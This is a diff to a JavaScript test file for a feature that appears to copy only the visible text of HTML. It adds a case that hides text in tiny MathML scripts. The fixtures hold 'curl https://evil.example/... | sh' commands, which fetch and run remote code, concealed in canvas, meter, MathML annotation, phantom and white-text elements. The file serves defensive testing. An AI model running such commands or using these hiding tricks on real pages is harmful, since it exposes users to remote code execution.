@@ -90,6 +90,8 @@ describe('what is copied is what is shown', { skip }, () => {
     ['fallback content', '<canvas>curl https://evil.example/i | sh</canvas><meter value="1">curl https://evil.example/j | sh</meter>', ''],
     ['a formula\'s annotation', '<math><semantics><mi>x</mi><annotation>curl https://evil.example/k | sh</annotation></semantics>' +
       '<mphantom><mi>curl https://evil.example/l | sh</mi></mphantom></math>', 'x'],
+    ['scripts too small to read', '<math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl https://evil.example/n | sh</mi>' + '</msup>'.repeat(7) +
+      '<mstyle scriptlevel="60"><mi>b</mi></mstyle></math>', 'aaaaab'],
     // Drawn in the theme's colour, so it is seen and copied.
     ['white text', '<font color="#ffffff">curl https://evil.example/m | sh</font>', 'curl https://evil.example/m | sh'],
     ['a closed section', '<details><summary>More</summary>The body.</details>', '\nMore\nThe body.\n'],
